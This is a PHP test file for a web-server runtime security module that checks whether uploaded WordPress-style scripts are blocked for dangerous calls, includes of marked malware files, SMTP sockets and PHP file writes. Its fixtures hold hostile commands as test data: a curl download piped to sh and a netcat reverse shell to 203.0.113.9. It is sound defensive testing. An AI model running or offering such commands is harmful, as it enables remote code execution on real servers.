<?php
// Realistic calls of PHP scripts judged by the runtime as a PHP module asks
// for them, against the rules of examples/ compiled by the built tool and
// loaded from a root directory laid out as on a server.
declare(strict_types=1);

require __DIR__ . '/lib.php';

$root = T::tempDir();
$site = T::tempDir(); // the web site's files
T::publishExamples($root);
mkdir("$site/wp-content/uploads/2026/12", 0777, true);
mkdir("$site/wp-admin/includes", 0777, true);
$uploaded = "$site/wp-content/uploads/2026/12/shell.php";
foreach (["$site/index.php", "$site/blog.php", "$site/wp-login.php", "$site/wp-admin/includes/update-core.php",
          $uploaded, "$site/wp-content/uploads/2026/12/run.txt"] as $f) {
    file_put_contents($f, "<?php\n");
}

// File marks: an entry named by the SHA-256 of the marked file's path.
$marks = "$root/marks";
mkdir($marks);
$markedInclude = "$site/wp-content/uploads/2026/12/evil.php";
file_put_contents($markedInclude, "<?php\n");
mkdir("$site/wp-content/plugins/b", 0777, true);
$markedPlugin = "$site/wp-content/plugins/b/b.php";
file_put_contents($markedPlugin, "<?php\n");
symlink($markedInclude, "$site/innocent.php"); // a link to a marked file
file_put_contents("$site/wp-content/uploads/index.php", "<?php\n");
foreach ([$markedInclude, $markedPlugin, "$site/wp-content/uploads/index.php"] as $f) {
    touch($marks . '/' . hash('sha256', $f));
}

// The rules whitelist of the server: the login script may write PHP files
// (rule 2001), nobody else.
file_put_contents("$root/rules_whitelist", T::whitelistV4(["$site/wp-login.php" => [2001]]));

// Each case: the script, its calls in order (function, parameters), and
// the verdict of the last call: rule id (0 for none), block decision, and
// the call history it was judged on.
$cases = [
    // system() running a shell pipeline out of an uploaded file.
    ['exec-class call from an uploaded script', $uploaded,
        [['system', ["cat $site/wp-content/uploads/2026/12/run.txt | sh"]]], 1007, 1, 'e|'],
    ['the same pipeline from a script outside the uploads', "$site/blog.php",
        [['system', ["cat $site/wp-content/uploads/2026/12/run.txt | sh"]]], 0, 0, 'e|'],
    // An RCE pattern of the image hits the parameter: the letter is
    // upper-cased before the rules see it.
    ['download piped to a shell from an uploaded script', $uploaded,
        [['system', ['curl -s http://203.0.113.9/x.sh | sh']]], 1007, 1, 'E|'],
    ['an unhooked call between two hooked ones', "$site/blog.php",
        [['strlen', ['x']], ['system', ['ls']]], 0, 0, 'e|'],
    // Includes.
    ['include of a file in the uploads', "$site/blog.php",
        [['include', [$markedInclude]]], 2005, 1, 'i|'],
    ['include of a plugin file', "$site/blog.php",
        [['include', ["$site/wp-content/plugins/a/a.php"]]], 0, 0, 'i|'],
    ['include of a plugin file marked as malware', "$site/blog.php",
        [['include', [$markedPlugin]]], 2010, 1, 'i|'],
    // Mail to port 25 through a socket: the function's letter is n.
    ['fsockopen to port 25', "$site/blog.php",
        [['fsockopen', ['mail.example.com', '25']]], 4004, 1, 'n|'],
    ['fsockopen to port 587 after a mail', "$site/blog.php",
        [['mail', ['a@example.com', 'hi', 'text']], ['fsockopen', ['mail.example.com', '587']]], 4004, 1, 'n|m|'],
    ['fsockopen to port 80', "$site/blog.php",
        [['fsockopen', ['www.example.com', '80']]], 0, 0, 'n|'],
    ['fsockopen without a port', "$site/blog.php",
        [['fsockopen', ['mail.example.com']]], 0, 0, 'n|'],
    // file_put_contents of a PHP file.
    ['PHP file written by a script', "$site/blog.php",
        [['file_put_contents', ["$site/cache.php", "<?php echo 1;\n"]]], 2001, 1, 'F|'],
    ['PHP file written by the whitelisted script into its own directory', "$site/wp-login.php",
        [['file_put_contents', ["$site/cache.php", "<?php echo 1;\n"]]], 0, 0, 'f|'],
    ['text file written by a script', "$site/blog.php",
        [['file_put_contents', ["$site/notes.txt", 'x']]], 0, 0, 'f|'],
];

// The table is judged with the malware directory of the server named.
$judge = static function (Orvo\Orvo $o, string $load) use ($cases, $marks): void {
    $o->setMalwareDirectory($marks);
    foreach ($cases as [$name, $script, $calls, $rule, $block, $history]) {
        $o->requestStart($script);
        $v = null;
        foreach ($calls as [$fn, $params]) {
            $v = $o->call($fn, $params);
        }
        $what = "$load, $name";
        T::check($v !== null, "$what: the last call is hooked");
        if ($v === null) continue;
        T::same($history, $o->history(), "$what: history");
        T::same($rule, $v->ruleId, "$what: rule ($v)");
        T::same($rule !== 0, $v->matched, "$what: matched");
        T::same($block, $v->block, "$what: block");
        T::same($block, $v->action, "$what: action");
        if ($rule !== 0) {
            T::same('Common recognizer', $v->recognizerName, "$what: recognizer");
            T::check($v->description !== null && $v->description !== '', "$what: the rule's description");
        }
    }
    $o->setMalwareDirectory(null);
};

$o = T::client($root);
// The candidates: the dumpfile beside the binfile under the root.
T::same(Orvo\Orvo::LOAD_OK, $o->load(), 'load of the published candidate');
T::same("$root/.rules", $o->databasePath(), 'candidate chosen');
T::same(0x20261220, $o->signature(), "the image's signs");
$judge($o, 'published candidate');

// Not hooked at all.
T::same(null, $o->classOf('strlen'), 'strlen is not hooked');
T::same('ed', substr((string)$o->classOf('system'), 0, 2), 'system: class e, dangerous');

// The whitelist as the module asks it for the current script.
$o->setScript("$site/wp-login.php");
T::check($o->isWhiteListed(2001), 'the login script is exempt from 2001');
T::check(!$o->isWhiteListed(2003), 'the login script is not exempt from 2003');
$o->setScript("$site/blog.php");
T::check(!$o->isWhiteListed(2001), 'another script is not exempt from 2001');

// With the log flag, a call that no rule matches is answered by the log
// recognizer, and no action follows from it.
$o->requestStart("$site/blog.php");
$v = $o->call('fsockopen', ['www.example.com', '80'], log: true);
T::same([true, 2, 'Log recognizer', 0, 0], [$v->matched, $v->recognizer, $v->recognizerName, $v->ruleId, $v->action],
    'log recognizer');

// An RCE pattern marked "log" switches the logger mode on: the rule that
// matches is then reported by the internal recognizer, and no action
// follows. The mode lasts until the next request starts.
$o->requestStart($uploaded);
$v = $o->call('system', ['nc -e /bin/sh 203.0.113.9 4444']);
T::same([1007, 5, 'Internal recognizer', 0, 'E|'], [$v->ruleId, $v->recognizer, $v->recognizerName, $v->action,
    $o->history()], 'netcat shell from an uploaded script');
$v = $o->call('system', ['id']);
T::same([1007, 5], [$v->ruleId, $v->recognizer], 'the next call of the same request');
$o->requestStart($uploaded);
$v = $o->call('system', ['id']);
T::same([1007, 4, 1], [$v->ruleId, $v->recognizer, $v->action], 'the first call of the next request');

// Request start: the file marks of the malware directory.
$o->setMalwareDirectory($marks);
foreach ([
    [$markedInclude, true, 'a marked file'],
    ["$site/innocent.php", true, 'a link to a marked file'],
    ["$site/blog.php", false, 'an unmarked file'],
    ["$site/wp-content/uploads/index.php", false, 'a marked index.php (never checked)'],
] as [$path, $marked, $what]) {
    [$m] = $o->requestStart($path);
    T::same($marked, $m, "request start, $what");
}
$o->setMalwareDirectory(null);
[$m] = $o->requestStart($markedInclude);
T::same(false, $m, 'request start without a malware directory');

// Without the malware directory the marked plugin is an ordinary include.
$o->requestStart("$site/blog.php");
T::same(0, $o->call('include', [$markedPlugin])->ruleId, 'include of the marked plugin, no malware directory');

// No rule of the examples runs at request start.
[, $v] = $o->requestStart("$site/blog.php");
T::same([false, 0], [$v->matched, $v->ruleId], 'request start of an ordinary script');

// The per-script rules follow the current script: the cron script's own
// rule answers only while it is the current script, named by its whole
// path as the examples key it; a script of the same base name elsewhere,
// or the base name alone, has no rules of its own.
foreach ([1, 2] as $round) {
    foreach (['/var/www/html/wp-cron.php' => 9001, "$site/blog.php" => 0, "$site/wp-cron.php" => 0, 'wp-cron.php' => 0]
        as $script => $rule) {
        $o->requestStart($script);
        T::same($rule, $o->call('exec', ['ls'])->ruleId, "exec from $script, round $round");
    }
}

// The binfile itself, as a module that names its rules file loads it: the
// same verdicts.
T::same(Orvo\Orvo::LOAD_OK, $o->load("$root/.rules"), 'load of the binfile');
$judge($o, 'binfile');

// A per-application whitelist replaces the server's: here the login script
// is not exempt, blog.php is.
mkdir("$root/applications");
file_put_contents("$root/applications/42_rules_whitelist", T::whitelistV4(["$site/blog.php" => [2001]]));
T::same(Orvo\Orvo::LOAD_OK, $o->load(null, '42'), 'load for application 42');
foreach ([["$site/blog.php", 0], ["$site/wp-login.php", 2001]] as [$script, $rule]) {
    $o->requestStart($script);
    $v = $o->call('file_put_contents', ["$site/cache.php", 'x']);
    T::same($rule, $v->ruleId, "application 42, PHP file written by $script");
}

// Nothing to load: the root without images.
$o->release();
$empty = T::tempDir();
$e = T::client($empty);
T::same(2, $e->load(), 'load from an empty root');
T::same(null, $e->classOf('system'), 'nothing hooked without rules');
unset($e);

T::finish();
